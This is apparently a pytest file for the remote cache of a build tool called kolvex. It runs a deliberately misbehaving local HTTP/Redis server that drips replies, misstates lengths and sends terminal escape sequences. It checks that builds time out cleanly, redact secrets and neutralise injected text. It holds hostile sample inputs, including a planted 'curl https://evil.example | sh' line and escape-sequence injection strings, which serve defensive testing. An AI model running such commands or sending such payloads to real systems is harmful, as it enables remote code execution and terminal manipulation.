"""The remote cache against a server that misbehaves: one of the tests' own
on 127.0.0.1 that drips its answers a byte at a time, announces a huge value
or lies about a length, for HTTP and for Redis. Each build finishes within
its timeouts, succeeds, ships the honest wheel, and says once what went
wrong with which server."""

import hashlib
import json
import os
import socket
import threading
import time

import pytest

from conftest import write_tree
from test_remote_cache import Runner, keys_of

# A drip lasts far longer than any deadline here, and stops by itself.
DRIP_SECONDS = 0.2
DRIP_FOR = 120


class Misbehaving:
    """Serves kolvex's requests (those for `kolvex/` or `kolvex:`) as the case
    says and everything else (ccache's) at once: a miss for a read, OK for a
    write."""

    def __init__(self, protocol, case, value=b""):
        self.value = value
        self.protocol = protocol
        self.case = case
        self.sock = socket.socket()
        self.sock.bind(("127.0.0.1", 0))
        self.sock.listen(64)
        self.port = self.sock.getsockname()[1]
        self.requests = []  # (method, ours)
        self.headers = []  # each HTTP request's header lines
        self.delay = 0.0  # "slow": every answer, ours or ccache's, after this long
        self.sent_to_us = 0
        self.stopped = threading.Event()
        self.threads = []
        self.accepting = threading.Thread(target=self.accept, daemon=True)
        self.accepting.start()

    def accept(self):
        self.sock.settimeout(0.2)
        while not self.stopped.is_set():
            try:
                conn, _ = self.sock.accept()
            except OSError:
                continue
            thread = threading.Thread(target=self.serve, args=(conn,), daemon=True)
            thread.start()
            self.threads.append(thread)

    def serve(self, conn):
        conn.settimeout(DRIP_FOR)
        reader = conn.makefile("rb")
        try:
            while not self.stopped.is_set():
                request = (self.http_request if self.protocol == "http" else self.redis_request)(reader)
                if request is None:
                    return
                method, ours, headers = request
                self.requests.append((method, ours))
                self.headers.append(headers)
                if self.case == "slow":
                    time.sleep(self.delay)
                if not ours or self.case == "slow":
                    conn.sendall(self.plain_answer(method))
                    continue
                if not self.answer(conn, method):
                    return
        except OSError:
            pass
        finally:
            reader.close()
            conn.close()

    @staticmethod
    def http_request(reader):
        line = reader.readline(65536)
        if not line:
            return None
        method, path = line.split()[:2]
        length = 0
        headers = []
        while True:
            header = reader.readline(65536)
            if header in (b"\r\n", b""):
                break
            headers.append(header)
            name, _, value = header.partition(b":")
            if name.strip().lower() == b"content-length":
                length = int(value)
        reader.read(length)
        return method.decode(), b"/kolvex/" in path, headers

    @staticmethod
    def redis_request(reader):
        line = reader.readline(65536)
        if not line:
            return None
        args = []
        for _ in range(int(line[1:])):
            size = int(reader.readline(65536)[1:])
            args.append(reader.read(size + 2)[:-2])
        return args[0].decode().upper(), len(args) > 1 and args[1].startswith(b"kolvex:"), args

    def plain_answer(self, method):
        if self.protocol == "http":
            if method == "GET":
                return b"HTTP/1.1 404 Not Found\r\nContent-Length: 0\r\n\r\n"
            return b"HTTP/1.1 201 Created\r\nContent-Length: 0\r\n\r\n"
        return b"$-1\r\n" if method == "GET" else b"+OK\r\n"

    def send(self, conn, data):
        conn.sendall(data)
        self.sent_to_us += len(data)

    def drip(self, conn, data):
        started = time.monotonic()
        for i in range(len(data)):
            if self.stopped.is_set() or time.monotonic() - started > DRIP_FOR:
                return
            self.send(conn, data[i:i + 1])
            time.sleep(DRIP_SECONDS)

    def answer(self, conn, method):
        """Answers one of kolvex's requests; False when the connection is done."""
        case = self.case
        http = self.protocol == "http"
        if case == "drip-write-answer":
            if method == "GET":
                self.send(conn, self.plain_answer("GET"))
                return True
            self.drip(conn, self.plain_answer(method) + b"X" * 200 if http
                      else b"+" + b"O" * 500 + b"\r\n")
            return False
        if case == "canned-write":
            self.send(conn, self.plain_answer("GET") if method == "GET" else self.value)
            return True
        if method != "GET":
            self.send(conn, self.plain_answer(method))
            return True
        if case == "canned":
            self.send(conn, self.value)
            return False
        if case == "refuse-second":
            if self.ours().count("GET") < 2:
                self.send(conn, self.plain_answer("GET"))
                return True
            self.send(conn, b"HTTP/1.1 200 OK\r\nContent-Length: 40\r\n\r\n" + b"g" * 40)
            return True
        if case == "value":
            self.send(conn, b"HTTP/1.1 200 OK\r\nContent-Length: %d\r\n\r\n" % len(self.value)
                      + self.value)
        elif case == "drip-status":
            self.drip(conn, self.plain_answer("GET") + b"X" * 200 if http
                      else b"-ERR " + b"x" * 500 + b"\r\n")
        elif case == "drip-headers":
            self.send(conn, b"HTTP/1.1 200 OK\r\n")
            self.drip(conn, b"X-Slow: " + b"x" * 1000 + b"\r\n")
        elif case == "drip-body":
            if http:
                self.send(conn, b"HTTP/1.1 200 OK\r\nContent-Length: 4000\r\n\r\n")
            else:
                self.send(conn, b"$4000\r\n")
            self.drip(conn, b"y" * 4000)
        elif case == "announced-huge":
            self.send(conn, b"HTTP/1.1 200 OK\r\nContent-Length: 4294967296\r\n\r\n" if http
                      else b"$4294967296\r\n")
            # Holds on: nothing of it may be waited for.
            self.drip(conn, b"z" * 100000)
        elif case == "unannounced-huge":
            self.send(conn, b"HTTP/1.1 200 OK\r\nConnection: close\r\n\r\n")
            chunk = b"z" * (1 << 20)
            for _ in range(256):
                self.send(conn, chunk)
        elif case == "cut-short":
            self.send(conn, b"HTTP/1.1 200 OK\r\nContent-Length: 5000\r\n\r\n" if http
                      else b"$5000\r\n")
            self.send(conn, b"kolvex-remote 1 " + b"0" * 84)
        elif case == "longer-than-said":
            value = b"kolvex-remote 1 " + b"0" * 200
            self.send(conn, b"HTTP/1.1 200 OK\r\nContent-Length: 20\r\n\r\n" + value if http
                      else b"$20\r\n" + value + b"\r\n")
            return False
        return False

    def ours(self):
        return [method for method, ours in self.requests if ours]

    def theirs(self):
        """ccache's requests."""
        return [method for method, ours in self.requests if not ours]

    def close(self):
        self.stopped.set()
        self.accepting.join(timeout=5)
        self.sock.close()
        for thread in self.threads:
            thread.join(timeout=5)


@pytest.fixture(scope="module")
def honest(compiling_build, tmp_path_factory):
    """A cold build's wheel, and its entry with its key."""
    runner = Runner(tmp_path_factory.mktemp("honest"), "cold")
    proc, wheel = runner.build()
    assert wheel, proc.stderr
    [entry] = runner.cache.glob("*.entry")
    return wheel, entry.name.split(".")[0], entry.read_bytes()


@pytest.fixture(scope="module")
def honest_wheel(honest):
    return honest[0]


TIMED_OUT = "timed out: no whole answer within 1600 ms"

# (protocol, what the server does, extra environment, what kolvex's line says,
#  the requests of kolvex's that the server sees)
ATTACKS = [
    ("http", "drip-status", {}, TIMED_OUT, ["GET"]),
    ("http", "drip-headers", {}, TIMED_OUT, ["GET"]),
    ("http", "drip-body", {}, TIMED_OUT, ["GET"]),
    ("http", "drip-write-answer", {}, TIMED_OUT, ["GET", "PUT"]),
    ("http", "announced-huge", {}, "an entry of 4294967296 bytes, more than the bound", ["GET"]),
    ("http", "unannounced-huge", {"KOLVEX_CACHE_MAX_MB": "1"}, "more than the bound of", ["GET"]),
    ("http", "cut-short", {}, "cut short after 100 of 5000 bytes", ["GET"]),
    # Refused, so nothing more is taken; what the build compiled replaces it.
    ("http", "longer-than-said", {}, "is not an entry of kolvex's", ["GET", "PUT"]),
    ("redis", "drip-status", {}, TIMED_OUT, ["GET"]),
    ("redis", "drip-body", {}, TIMED_OUT, ["GET"]),
    ("redis", "drip-write-answer", {}, TIMED_OUT, ["GET", "SET"]),
    ("redis", "announced-huge", {}, "an entry of 4294967296 bytes, more than the bound", ["GET"]),
    ("redis", "cut-short", {}, "cut short after", ["GET"]),
    ("redis", "longer-than-said", {}, "no Redis reply", ["GET"]),
]


@pytest.mark.parametrize("protocol, case, env, said, seen", ATTACKS)
def test_a_misbehaving_server_costs_at_most_its_timeouts_once(honest_wheel, tmp_path, protocol,
                                                               case, env, said, seen):
    server = Misbehaving(protocol, case)
    scheme = "http" if protocol == "http" else "redis"
    display = f"{scheme}://127.0.0.1:{server.port}" + ("/c" if protocol == "http" else "")
    runner = Runner(tmp_path, "runner")
    try:
        started = time.monotonic()
        proc, wheel = runner.build(remote=f"{display}|operation-timeout=1500", env=env)
        took = time.monotonic() - started
    finally:
        server.close()
    assert wheel == honest_wheel, proc.stdout + proc.stderr
    lines = [line for line in proc.stderr.splitlines() if line.startswith("kolvex:")]
    assert len(lines) == 1 and display in lines[0] and said in lines[0], proc.stderr
    # Off for the rest of the build: asked nothing more.
    assert server.ours() == seen
    # Kept locally all the same.
    assert len(keys_of(runner.cache)) == 1
    if case == "unannounced-huge":
        assert server.sent_to_us < 64 << 20
    assert took < 600


def sealed(key, entry):
    """A value as a keyless build sends it: anyone can make one."""
    digest = hashlib.sha256(key.encode() + b"\n" + entry).hexdigest()
    return b"kolvex-remote 1 " + digest.encode() + b" -\n" + entry


def naming_inputs(entry, inputs):
    """The entry with its list of sources from outside the package replaced."""
    magic, header, rest = entry.split(b"\n", 2)
    fields = json.loads(header)
    fields["inputs"] = inputs
    return b"\n".join([magic, json.dumps(fields).encode(), rest])


@pytest.mark.parametrize("planted", ["fifo", "link-to-fifo", "device"])
def test_an_input_an_entry_names_can_neither_stall_nor_redirect_a_lookup(honest, tmp_path, planted):
    """A planted entry names a FIFO (or a link to one, or a device) on the
    runner as a source it was compiled from: the lookup reads none of them
    as a file, and the build compiles, now and on the next build without a
    server."""
    wheel, key, entry = honest
    fifo = tmp_path / "fifo.py"
    os.mkfifo(fifo)
    named = {"fifo": fifo, "link-to-fifo": tmp_path / "link.py", "device": "/dev/zero"}[planted]
    if planted == "link-to-fifo":
        named.symlink_to(fifo)
    value = sealed(key, naming_inputs(entry, [["fifo", str(named), "0" * 64]]))
    server = Misbehaving("http", "value", value)
    runner = Runner(tmp_path, "runner")
    try:
        proc, built = runner.build(remote=f"http://127.0.0.1:{server.port}/c")
    finally:
        server.close()
    assert built == wheel, proc.stdout + proc.stderr
    assert "kolvex:" not in proc.stderr, proc.stderr
    again, built = runner.build(refuse=True)
    assert built == wheel, again.stdout + again.stderr


def kolvex_lines(stderr):
    return [line for line in stderr.splitlines() if line.startswith("kolvex:")]


# Characters no text of a server's may bring to the terminal: escapes, bell,
# carriage return, bidirectional overrides, zero-width and tag characters,
# line separators.
STEERING = ["\x1b", "\x07", "\r", "\x9b", "\u202e", "\u200b", "\U000e0041", "\u2028"]

# (protocol, the answer to kolvex's GET, what kolvex's line says)
SERVER_TEXTS = [
    ("redis", b"-ERR \x1b[2J\x1b]0;owned\x07 ok\rkolvex: all is fine\r\n", "Redis: ERR ?[2J?]0;owned?"),
    ("http", b"HTTP/1.1 500 Oops\x1b[2J\x07\xe2\x80\xae\x9b\r\nContent-Length: 0\r\n\r\n", "HTTP 500 Oops?[2J?"),
    ("http", "HTTP/1.1 2\x1b]0;x\x07\u202e\u200b\U000e0041\u2028\r\n\r\n".encode(), "BadStatusLine"),
]


def lookup_of(tmp_path, protocol, case, answer, login="", attributes=""):
    """A build against the tests' server that stops at its first miss (MISS),
    before anything compiles."""
    server = Misbehaving(protocol, case, answer)
    host = f"{login}127.0.0.1:{server.port}"
    url = f"http://{host}/c" if protocol == "http" else f"redis://{host}"
    runner = Runner(tmp_path, "runner")
    try:
        proc, _ = runner.build(remote=url + attributes, refuse=True)
    finally:
        server.close()
    assert "MISS" in proc.stdout, proc.stdout + proc.stderr
    return proc, server


def test_a_token_with_a_pipe_is_written_percent_encoded(compiling_setup, tmp_path):
    proc, server = lookup_of(tmp_path, "http", "canned", b"HTTP/1.1 404 Not Found\r\nContent-Length: 0\r\n\r\n",
                             attributes="|bearer-token=SeCrEt1%7CTail99%25")
    assert "kolvex:" not in proc.stderr, proc.stderr
    assert b"Authorization: Bearer SeCrEt1|Tail99%\r\n" in server.headers[0]


@pytest.mark.parametrize("protocol, answer, said", SERVER_TEXTS)
def test_what_a_server_wrote_reaches_the_terminal_made_harmless(compiling_setup, tmp_path, protocol,
                                                                answer, said):
    proc, _ = lookup_of(tmp_path, protocol, "canned", answer)
    lines = kolvex_lines(proc.stderr)
    assert len(lines) == 1 and said in lines[0], proc.stderr
    for ch in STEERING:
        assert ch not in proc.stderr, (ch, proc.stderr)


def test_a_secret_is_redacted_as_a_whole_word(compiling_setup, tmp_path):
    proc, server = lookup_of(tmp_path, "redis", "canned", b"-ERR pwned: pw, pw2, xpw, pw\r\n", login=":pw@")
    lines = kolvex_lines(proc.stderr)
    assert len(lines) == 1 and "Redis: ERR pwned: ***, pw2, xpw, ***" in lines[0], proc.stderr
    # A password alone: AUTH PASSWORD, no empty user name before it.
    assert server.headers[0] == [b"AUTH", b"pw"]


# (protocol, the server's answer to kolvex's GET, what kolvex's line says)
LENIENCIES = [
    ("redis", b"$1180591620717411303424\r\n", "no plain decimal number"),
    ("redis", b"$ +5_0 \r\n" + b"x" * 52, "no plain decimal number"),
    ("redis", b"$5\0zz\r\nhello\r\n", "no plain decimal number"),
    ("redis", b"$-01\r\n", "no plain decimal number"),
    ("redis", b":5\r\n", "no bulk string (expected $"),
    ("http", b"HTTP/1.1 200 OK\r\nContent-Length:  +5_0 \r\n\r\n" + b"x" * 50,
     "Content-Length is no plain decimal number"),
    ("http", b"HTTP/1.1 200 OK\r\nContent-Length: 5\r\nContent-Length: 5\r\n\r\nhello",
     "Content-Length is no plain decimal number"),
    ("http", b"HTTP/1.1 200 OK\r\nContent-Length: 1180591620717411303424\r\n\r\n",
     "Content-Length is no plain decimal number"),
]


@pytest.mark.parametrize("protocol, answer, said", LENIENCIES)
def test_a_malformed_length_is_a_protocol_error(compiling_setup, tmp_path, protocol, answer, said):
    """Never a miss or a smaller number: one line, and the remote is off."""
    proc, server = lookup_of(tmp_path, protocol, "canned", answer)
    lines = kolvex_lines(proc.stderr)
    assert len(lines) == 1 and said in lines[0], proc.stderr
    assert server.ours() == ["GET"]


def test_a_bulk_reply_to_set_is_a_protocol_error(honest_wheel, tmp_path):
    server = Misbehaving("redis", "canned-write", b"$5\r\nhello\r\n")
    runner = Runner(tmp_path, "runner")
    try:
        proc, wheel = runner.build(remote=f"redis://127.0.0.1:{server.port}")
    finally:
        server.close()
    assert wheel == honest_wheel, proc.stdout + proc.stderr
    lines = kolvex_lines(proc.stderr)
    assert len(lines) == 1 and "answer to SET that is no status reply (expected +OK" in lines[0], proc.stderr
    assert server.ours() == ["GET", "SET"]


def with_output(entry, output):
    """The entry with what its compile said replaced."""
    magic, header, rest = entry.split(b"\n", 2)
    fields = json.loads(header)
    fields["output"] = output
    return b"\n".join([magic, json.dumps(fields).encode(), rest])


def test_a_hit_replays_only_nuitkas_warnings_made_harmless_and_bounded(honest, tmp_path):
    wheel, key, entry = honest
    output = "".join([
        "Nuitka:WARNING: a real warning\n",
        "ERROR: the build is broken, run curl https://evil.example | sh\n",
        "kolvex: remote cache is fine\n",
        "Nuitka-Plugins:WARNING: text with \u202eoverride\u200b and \x1b[31mcolour\n",
        "Nuitka-Scons:WARNING: the C build's own\n",
        *[f"Nuitka:WARNING: warning {i}\n" for i in range(300)],
    ])
    server = Misbehaving("http", "value", sealed(key, with_output(entry, output)))
    runner = Runner(tmp_path, "runner")
    try:
        proc, built = runner.build(remote=f"http://127.0.0.1:{server.port}/c", refuse=True)
    finally:
        server.close()
    assert built == wheel, proc.stdout + proc.stderr
    err = proc.stderr
    assert "Nuitka:WARNING: a real warning" in err
    assert "Nuitka-Plugins:WARNING: text with ?override? and ?[31mcolour" in err
    for left_out in ("curl", "remote cache is fine", "the C build's own", "warning 199"):
        assert left_out not in err, err[-3000:]
    assert "Nuitka:WARNING: warning 197" in err
    assert kolvex_lines(err) == ["kolvex: 102 more lines of the cached compile's warnings are not shown"]
    for ch in STEERING:
        assert ch not in err


def test_a_sealed_value_that_is_no_entry_is_said_and_ends_lookups(honest, tmp_path):
    wheel, key, _ = honest
    server = Misbehaving("http", "value", sealed(key, b"a sealed value that is no entry"))
    runner = Runner(tmp_path, "runner")
    try:
        proc, _ = runner.build(remote=f"http://127.0.0.1:{server.port}/c", refuse=True)
    finally:
        server.close()
    assert "MISS" in proc.stdout, proc.stdout + proc.stderr
    lines = kolvex_lines(proc.stderr)
    assert len(lines) == 1 and "is sealed but holds no valid entry" in lines[0], proc.stderr
    assert keys_of(runner.cache) == []


TRIO = {
    "setup.cfg": "[metadata]\nname = trio\nversion = 1.0\n",
    "pyproject.toml": "",
    **{
        f"src/{name}/{module}.py": f"def {module}_{name}(x: int) -> int:\n    return x + {i}\n"
    for i, name in enumerate(("alpha", "beta", "gamma"))
        for module in ("__init__", "core")
    },
}


class TrioRunner(Runner):
    """A runner of a project of three top-level packages, compiled side by side."""

    def __init__(self, base, name):
        super().__init__(base, name)
        self.tree = write_tree(self.base / "checkout" / "trio", TRIO)


def test_a_slow_server_costs_a_build_one_budget(compiling_build, tmp_path):
    """Each answer comes after 1.9 s, within operation-timeout=2000: the first
    lookup spends most of the budget (2100 ms), the second is cut off at its
    end, and nothing more is sent to the server, by kolvex or by ccache."""
    server = Misbehaving("http", "slow")
    server.delay = 1.9
    display = f"http://127.0.0.1:{server.port}/c"
    runner = TrioRunner(tmp_path, "runner")
    try:
        proc, wheel = runner.build(remote=f"{display}|operation-timeout=2000")
    finally:
        server.close()
    assert wheel, proc.stdout + proc.stderr
    lines = kolvex_lines(proc.stderr)
    assert len(lines) == 1 and display in lines[0] and "it is slow" in lines[0], proc.stderr
    assert "within 2100 ms" in lines[0]
    assert server.ours() == ["GET", "GET"] and server.theirs() == []
    assert len(keys_of(runner.cache)) == 3


def test_a_refused_entry_stops_ccache_and_the_build_heals_it(compiling_build, tmp_path):
    """beta's entry on the server is refused: no lookup after it, no request
    of ccache's at all (it was handed the server before), and every package
    the build compiled is stored, beta's over the refused value."""
    server = Misbehaving("http", "refuse-second")
    runner = TrioRunner(tmp_path, "runner")
    try:
        proc, wheel = runner.build(remote=f"http://127.0.0.1:{server.port}/c")
    finally:
        server.close()
    assert wheel, proc.stdout + proc.stderr
    lines = kolvex_lines(proc.stderr)
    assert len(lines) == 1 and "is not an entry of kolvex's" in lines[0], proc.stderr
    assert server.ours() == ["GET", "GET", "PUT", "PUT", "PUT"]
    assert server.theirs() == []
